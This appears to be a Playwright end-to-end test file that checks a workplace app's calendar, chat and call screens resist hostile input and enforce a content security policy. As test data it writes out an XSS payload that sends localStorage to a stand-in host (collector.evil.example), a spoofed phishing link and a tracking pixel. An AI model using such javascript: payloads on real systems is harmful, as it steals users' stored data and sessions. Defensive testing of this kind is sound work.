import type { Browser, BrowserContext, Page, Request } from 'playwright-core';

import { DEMO_SECRETS } from '../dev/servers/demoSettings';
import { DEMO_PASSWORD } from '../dev/servers/seed';
import { devServers, eventually, launchBrowser, origin, signIn } from './support/browser';

// Where every hostile payload below tries to send what it can read.
const PAYLOAD_HOST = 'collector.evil.example';
const STEAL = `fetch('https://${PAYLOAD_HOST}/steal?d='+encodeURIComponent(JSON.stringify(localStorage)));alert('owned')`;
const ANA_INVITABLE = 501;
const BRUNO_CALENDAR = 3;
const WITH_BRUNO = 1;

const MEETING_LINK = 'https://meet.partner.example/rooms/planning?k=1';

let browser: Browser;
let hostileEvent: number;
let webEvent: number;
let context: BrowserContext;
let page: Page;
const dialogs: string[] = [];
const payloadRequests: string[] = [];
const passportRequests: string[] = [];

/** Bruno, as his own client would: signs in and writes an event that invites Ana. */
async function eventByBruno(title: string, meetingLink: string): Promise<number> {
  const post = async (path: string, body: unknown, passport?: string) => {
    const reply = await fetch(`${origin()}${path}`, {
      method: 'POST',
      headers: {
        'Content-Type': 'application/json',
        ...(passport ? { Authorization: `Bearer ${passport}` } : {}),
      },
      body: JSON.stringify(body),
    });
    if (reply.status >= 300) throw new Error(`POST ${path}: ${reply.status}`);
    return (await reply.json()) as Record<string, unknown>;
  };
  const { passport } = (await post('/gateway/v0/auth', {
    app_id: '15',
    app_secret: DEMO_SECRETS.clientSecret,
    username: 'bruno.lima@acme.example',
    password: DEMO_PASSWORD,
  })) as { passport: string };
  const today = serverToday();
  const { event } = (await post(
    `/apps/calendar/api/calendars/${BRUNO_CALENDAR}/events`,
    {
      title,
      date_start: today,
      time_start: '07:00',
      date_end: today,
      time_end: '08:00',
      is_all_day: false,
      video_conference_url: meetingLink,
      invitations_to_create: { 0: { invitable: { id: ANA_INVITABLE } } },
    },
    passport,
  )) as { event: { id: number } };
  return event.id;
}

/** Today at the servers' UTC-3, "YYYY-MM-DD". */
const serverToday = () => new Date(Date.now() - 3 * 3_600_000).toISOString().slice(0, 10);

const isAppBase = (url: string) => url.startsWith(`${origin()}/`);

beforeAll(async () => {
  // Written before Ana's client opens, so that her calendar's first load has them.
  hostileEvent = await eventByBruno('Reunião do Bruno', `javascript:${STEAL}`);
  webEvent = await eventByBruno('Planejamento com parceiro', MEETING_LINK);
  browser = await launchBrowser();
  context = await browser.newContext({
    viewport: { width: 412, height: 892 },
    timezoneId: 'America/Sao_Paulo',
  });
  // Nothing outside may really be reached: the outside pages answer from here.
  await context.route(
    (url) => !isAppBase(url.href),
    (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>outside</p>' }),
  );
  context.on('request', (request: Request) => {
    if (new URL(request.url()).host === PAYLOAD_HOST) payloadRequests.push(request.url());
    const authorization = request.headers().authorization ?? '';
    if (authorization !== '' && !isAppBase(request.url())) passportRequests.push(request.url());
  });
  // Every breach of the page's policy, from the first script on.
  await context.addInitScript(() => {
    const seen: string[] = [];
    Object.assign(window, { __violations: seen });
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  page = await context.newPage();
  page.on('console', (line) => consoleLines.push(line.text()));
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  await page.goto(`${origin()}/`);
  await signIn(page);
});

afterAll(async () => {
  await browser.close();
});

afterEach(async () => {
  await devServers.clearFaults();
});

async function openEvent(id: number): Promise<void> {
  await page.click('[data-testid="tab-Calendar"]');
  await page.waitForSelector('[data-testid="calendar-screen"]');
  await page.click(`[data-testid="calendar-day-${serverToday()}"]`);
  await page.click(`[data-testid="day-event-${id}"]`);
  await page.waitForSelector('[data-testid="event-details"]');
}

async function backFromEvent(): Promise<void> {
  await page.locator('[data-testid="event-details"] [data-testid="header-back"]').click();
  await page.waitForSelector('[data-testid="calendar-screen"]');
}

const joinMeeting = () =>
  page.locator('[data-testid="button"]', { hasText: 'Entrar na reunião' }).click();

/** Marks the running client: a reload or a navigation of its page would lose the mark. */
async function markClient(): Promise<string> {
  const mark = `kept-${Math.random()}`;
  await page.evaluate((value) => Object.assign(window, { __clientMark: value }), mark);
  return mark;
}

const clientMark = () =>
  page.evaluate(() => (window as unknown as { __clientMark?: string }).__clientMark);

const consoleLines: string[] = [];

/** Waits for the client to log that it refused one more outside address. */
function refusalLogged(): () => Promise<void> {
  const count = () =>
    consoleLines.filter((line) => line.startsWith('An outside address was refused')).length;
  const before = count();
  return () => eventually(() => Promise.resolve(count() > before), 'the refusal logged');
}

describe('an outside address from another user or a server', () => {
  test("a javascript: meeting link opens nothing: no dialog, no request to the payload's host, the page stays", async () => {
    await openEvent(hostileEvent);
    const mark = await markClient();
    const before = page.url();
    const pagesBefore = context.pages().length;

    const refused = refusalLogged();
    await joinMeeting();
    await refused();

    expect(dialogs).toEqual([]);
    expect(payloadRequests).toEqual([]);
    expect(page.url()).toBe(before);
    await expect(clientMark()).resolves.toBe(mark);
    expect(context.pages()).toHaveLength(pagesBefore);
    await expect(page.locator('[data-testid="event-title"]').innerText()).resolves.toBe(
      'Reunião do Bruno',
    );
    await backFromEvent();
  });

  test('an https meeting link opens a new page without an opener; the client keeps its screen', async () => {
    await openEvent(webEvent);
    const mark = await markClient();
    const before = page.url();

    const opened = context.waitForEvent('page');
    await joinMeeting();
    const outside = await opened;
    await outside.waitForLoadState();

    expect(outside.url()).toBe(MEETING_LINK);
    await expect(outside.evaluate(() => window.opener as unknown)).resolves.toBeNull();
    expect(page.url()).toBe(before);
    await expect(clientMark()).resolves.toBe(mark);
    await expect(page.locator('[data-testid="event-title"]').innerText()).resolves.toBe(
      'Planejamento com parceiro',
    );
    await outside.close();
    await backFromEvent();
  });

  test("a hostile server's javascript: call room opens nothing; a web room opens beside the chat", async () => {
    await page.click('[data-testid="tab-Chat"]');
    await page.locator(`[data-testid="chat-row-${WITH_BRUNO}"]`).first().click();
    await page.waitForSelector('[data-testid="talk-screen"]');
    const mark = await markClient();
    const before = page.url();

    await devServers.fail({
      pathPattern: '/rooms/calls$',
      status: 200,
      body: { room: { usage_url: `javascript:${STEAL}` } },
    });
    const refused = refusalLogged();
    await page.locator('[data-testid="talk-screen"] [data-testid="header-phone"]').click();
    await refused();
    expect(dialogs).toEqual([]);
    expect(payloadRequests).toEqual([]);
    expect(page.url()).toBe(before);

    await devServers.clearFaults();
    const opened = context.waitForEvent('page');
    await page.locator('[data-testid="talk-screen"] [data-testid="header-phone"]').click();
    const outside = await opened;
    expect(outside.url()).toMatch(/\/rooms\/[^/]+$/);
    await outside.close();

    expect(page.url()).toBe(before);
    await expect(clientMark()).resolves.toBe(mark);
    await expect(page.locator('[data-testid="talk-screen"]').isVisible()).resolves.toBe(true);
  });

  test("a message's spoofed link, remote picture, bidi override and long word are defused", async () => {
    const longWord = 'A'.repeat(400);
    const content = [
      '[https://intranet.acme.example/login](https://phish.evil.example/login)',
      `![recibo](https://${PAYLOAD_HOST}/pixel.png)`,
      'invoice\u202Efdp.exe',
      longWord,
    ].join('\n\n');
    await devServers.action('chat/messages', { chatId: WITH_BRUNO, content });
    const talk = page.locator('[data-testid="talk-screen"]');
    await talk.getByText('invoice[U+202E]fdp.exe').waitFor();

    await expect(talk.getByText('https://phish.evil.example/login').count()).resolves.toBe(1);
    await expect(talk.getByText('https://intranet.acme.example/login').count()).resolves.toBe(0);
    await expect(
      talk.getByText(`recibo (https://${PAYLOAD_HOST}/pixel.png)`).count(),
    ).resolves.toBe(1);
    const box = await talk.getByText(longWord).boundingBox();
    expect(box).not.toBeNull();
    expect(box!.x).toBeGreaterThanOrEqual(0);
    expect(box!.x + box!.width).toBeLessThanOrEqual(412);
    expect(payloadRequests).toEqual([]);
  });

  test('the passport went in no request outside the app bases', () => {
    expect(passportRequests).toEqual([]);
  });
});

const violations = () =>
  page.evaluate(() => (window as unknown as { __violations: string[] }).__violations.slice());

describe("the page's content security policy", () => {
  test('lets the client run and talk to its servers: nothing it did so far was refused', async () => {
    await expect(violations()).resolves.toEqual([]);
  });

  test('runs no inline script, even one written into the page', async () => {
    const policy = await page.getAttribute('meta[http-equiv="Content-Security-Policy"]', 'content');
    expect(policy).toContain("script-src 'self';");
    const ran = await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.__inlineRan = true';
      document.head.appendChild(script);
      return (window as unknown as { __inlineRan?: boolean }).__inlineRan === true;
    });
    expect(ran).toBe(false);
    await eventually(
      async () => (await violations()).some((line) => line.startsWith('script-src-elem inline')),
      'the inline script refused',
    );
  });
});
